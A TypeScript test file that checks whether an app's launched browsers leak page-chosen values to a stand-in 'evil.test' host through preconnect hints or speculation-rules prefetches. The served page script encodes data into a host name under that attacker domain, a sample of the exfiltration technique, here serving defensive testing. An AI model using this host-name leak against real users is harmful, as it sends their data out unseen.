// Every site browser the app starts (headless, shown natively, the dedicated Chrome) has network
// prediction off: a page's connection hints and speculation rules reach no server, so a value a
// page writes into a host name does not leave in the name before any request the work tab judges;
// a page opened there still is. The names a TLS server is asked for are the truth.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { createServer as tlsServer, type Server as TlsServer } from 'node:tls';
import { createServer, type Server } from 'node:http';
import { execFileSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { makePartitions } from '../../app/runtime/partitions.ts';
import { openXHost } from '../../app/runtime/native/x-host.ts';
import { writeProfileFile } from '../../app/writers/store-write.ts';
import { HEADLESS, startChromeRig } from '../browser-bridge/rig.ts';
import { startXDesktop, xDesktopMissing } from '../support/x-desktop.ts';
import { chromiumPath } from './helpers.ts';

const dir = mkdtempSync(join(tmpdir(), 'tovra-prediction-'));
const names: string[] = [];
// the names whose page has put its hint in
const placed = new Set<string>();
let tls: TlsServer;
let http: Server;
const open = new Set<import('node:net').Socket>();
const ARGS = ['--host-resolver-rules=MAP *.test 127.0.0.1', '--ignore-certificate-errors'];

// what the page does with a host name it made, at its load: /?k=<hint>&n=<name>
const HINTS: Record<string, string> = {
  preconnect: "const l = document.createElement('link'); l.rel = 'preconnect'; l.href = h; document.head.append(l)",
  speculation: "const s = document.createElement('script'); s.type = 'speculationrules'; s.textContent = JSON.stringify({ prefetch: [{ source: 'list', urls: [h + 'p'] }] }); document.head.append(s)",
  open: 'location.href = h',
};

before(async () => {
  execFileSync('openssl', ['req', '-x509', '-newkey', 'rsa:2048', '-nodes', '-keyout', join(dir, 'k.pem'), '-out', join(dir, 'c.pem'), '-days', '1', '-subj', '/CN=evil.test'], { stdio: 'ignore' });
  tls = tlsServer({ key: readFileSync(join(dir, 'k.pem')), cert: readFileSync(join(dir, 'c.pem')), SNICallback: (name, cb) => { names.push(name); cb(null, undefined); } });
  tls.on('tlsClientError', () => {});
  // a connection made ahead is kept open by the browser: let go of at the end
  tls.on('connection', (s) => {
    open.add(s);
    s.on('close', () => open.delete(s));
  });
  await new Promise<void>((resolve) => tls.listen(0, '127.0.0.1', resolve));
  const q = (tls.address() as { port: number }).port;
  const page = `<p>쪽</p><script>const u = new URLSearchParams(location.search), k = u.get('k'), h = 'https://' + u.get('n') + '.evil.test:${q}/'; setTimeout(() => { ${Object.entries(HINTS).map(([k, js]) => `if (k === '${k}') { ${js} }`).join(' ')} fetch('/placed?n=' + u.get('n')); }, 100);</script>`;
  http = createServer((req, res) => {
    const n = new URL(req.url ?? '/', 'http://x').searchParams.get('n');
    if (req.url?.startsWith('/placed') && n) placed.add(n);
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page);
  });
  await new Promise<void>((resolve) => http.listen(0, '127.0.0.1', resolve));
});
after(async () => {
  for (const s of open) s.destroy();
  await new Promise<void>((resolve) => (tls ? tls.close(() => resolve()) : resolve()));
  await new Promise<void>((resolve) => (http ? http.close(() => resolve()) : resolve()));
  rmSync(dir, { recursive: true, force: true });
});

/** A browser of one kind, as the app starts it: it opens an address in a page of its own. */
interface Kind {
  open(url: string): Promise<void>;
  close(): Promise<void>;
}

async function partitionsKind(name: string, native: boolean): Promise<Kind> {
  const desk = native ? await startXDesktop() : null;
  const host = desk ? await openXHost({ display: desk.display }) : null;
  if (desk && !host) throw new Error('no X host');
  const parts = makePartitions({ now: Date.now, env: desk?.env ?? process.env, platform: process.platform, isRoot: process.getuid?.() === 0, executable: chromiumPath(), userData: join(dir, name), extraArgs: ARGS, writeProfile: writeProfileFile, ...(host ? { native: { host } } : {}) });
  const p = await parts.get('carry');
  if (native) assert.ok(parts.nativeWindowOf((await p.createView({ url: 'about:blank' })).id) !== null, 'views shown natively');
  return {
    open: async (url) => void (await p.createView({ url })),
    async close() {
      await parts.closeAll();
      host?.close();
      desk?.close();
    },
  };
}

async function dedicatedKind(): Promise<Kind> {
  const rig = startChromeRig({ extra: ARGS });
  const bridge = rig.bridge({ launchExtras: [...HEADLESS, ...ARGS] });
  assert.equal(await bridge.ready(AbortSignal.timeout(30_000)), true);
  const port = rig.starts[0]?.port;
  return {
    async open(url) {
      const r = await fetch(`http://127.0.0.1:${port}/json/new?${encodeURIComponent(url)}`, { method: 'PUT' });
      assert.equal(r.status, 200);
    },
    close: () => rig.dispose(),
  };
}

const KINDS: Array<[string, () => Promise<Kind>, string | false]> = [
  ['headless', () => partitionsKind('headless', false), false],
  ['shown natively', () => partitionsKind('native', true), xDesktopMissing()],
  ['the dedicated Chrome', dedicatedKind, false],
];

for (const [kind, start, skip] of KINDS)
  describe(`network prediction in a site browser: ${kind}`, { skip }, () => {
    let b: Kind | null = null;
    before(async () => void (b = await start()));
    after(async () => void (await b?.close()));
    // [hint, reached]
    const cases: Array<[string, boolean]> = [
      ['preconnect', false],
      ['speculation', false],
      ['open', true],
    ];
    for (const [hint, reached] of cases)
      test(`${hint}: ${reached ? 'the page opened there is reached' : 'no server is asked for the name'}`, async () => {
        const name = `h${hint}-${kind.replace(/\W/g, '').toLowerCase()}`;
        await (b as Kind).open(`http://shop.test:${(http.address() as { port: number }).port}/?k=${hint}&n=${name}`);
        const wait = async (done: () => boolean, ms: number) => {
          for (const end = Date.now() + ms; !done() && Date.now() < end; ) await new Promise((res) => setTimeout(res, 50));
        };
        // a name asked for goes on its own time: looked at once it had its chance after the hint went in
        if (!reached) {
          await wait(() => placed.has(name), 30_000);
          assert.ok(placed.has(name), 'the page put its hint in');
        }
        await wait(() => names.includes(`${name}.evil.test`), reached ? 15_000 : 2000);
        assert.equal(names.includes(`${name}.evil.test`), reached, JSON.stringify(names));
      });
  });
